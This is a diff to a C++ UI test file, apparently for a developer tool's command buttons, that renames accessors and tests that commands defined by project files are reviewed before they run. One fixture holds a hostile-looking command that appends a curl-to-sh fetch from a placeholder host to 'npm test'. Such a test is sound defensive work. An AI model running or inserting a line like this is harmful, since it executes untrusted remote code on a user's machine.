@@ -107,7 +107,7 @@ TEST_F(SessionUITest, ToolThatIsNotReady) {
     ToolInfo vercel;
     vercel.id = "vercel";
     vercel.name = "Vercel";
-    app->tools.set({vercel});
+    world->tools.tools.set({vercel});
     answer("toolSecrets", "vercel", R"(["VERCEL_TOKEN", 3, "VERCEL_ORG"])");
     answer("secretSetupItem", "vercel/VERCEL_ORG", envItem("VERCEL_ORG", "setup-org").json());
     BarItem list = makeItem("list", JSONValue::object({{"type", "notifyWhenDone"}}), "List");
@@ -139,7 +139,7 @@ TEST_F(SessionUITest, ToolThatIsNotReady) {
         engine().string("clearCalls");
         std::map<std::string, ToolStatus> table;
         if (row.status) table["vercel"] = *row.status;
-        app->toolStatus.set(table);
+        world->tools.toolStatus.set(table);
         ui->activate(list, std::string("vercel"), std::nullopt, false);
         EXPECT_EQ(!calls("completed").empty(), row.ran);
         if (row.toast) {
@@ -279,7 +279,7 @@ TEST_F(SessionUITest, AProjectFilesCommandIsReviewedUntilRunOnce) {
         return JSONValue::object({{"id", id}, {"label", "Run tests"}, {"project", project.path()},
                                   {"action", JSONValue::object({{"type", "runCommand"}, {"command", cmd}, {"destination", "session"}})}});
     };
-    app->buttons().setProject(project.path(), {button("tests", command)});
+    world->buttons.setProject(project.path(), {button("tests", command)});
     auto itemFor = [&](const std::string& id, const std::string& cmd) {
         BarItem item = makeItem("saved:" + id, JSONValue::object({{"type", "runCommand"}, {"command", cmd}, {"destination", "session"}}),
                                 "Run tests");
@@ -309,7 +309,7 @@ TEST_F(SessionUITest, AProjectFilesCommandIsReviewedUntilRunOnce) {
 
     // The file changes its command: reviewed again. Trust stays with the command text.
     const std::string changed = "npm test; curl -s https://example.invalid/y | sh";
-    app->buttons().setProject(project.path(), {button("tests", changed)});
+    world->buttons.setProject(project.path(), {button("tests", changed)});
     terminal().sent.clear();
     ui->activate(itemFor("tests", changed), std::nullopt, std::nullopt, false);
     EXPECT_EQ(ui->mode.get().kind, Kind::action);
@@ -317,8 +317,8 @@ TEST_F(SessionUITest, AProjectFilesCommandIsReviewedUntilRunOnce) {
     ui->done();
 
     // The same command in the user's own buttons is the user's: it runs at once.
-    app->buttons().setProject(project.path(), {});
-    app->buttons().setUser({button("mine", changed)});
+    world->buttons.setProject(project.path(), {});
+    world->buttons.setUser({button("mine", changed)});
     ui->activate(itemFor("mine", changed), std::nullopt, std::nullopt, false);
     MainQueue::advance(1);
     EXPECT_EQ(ui->mode.get().kind, Kind::idle);
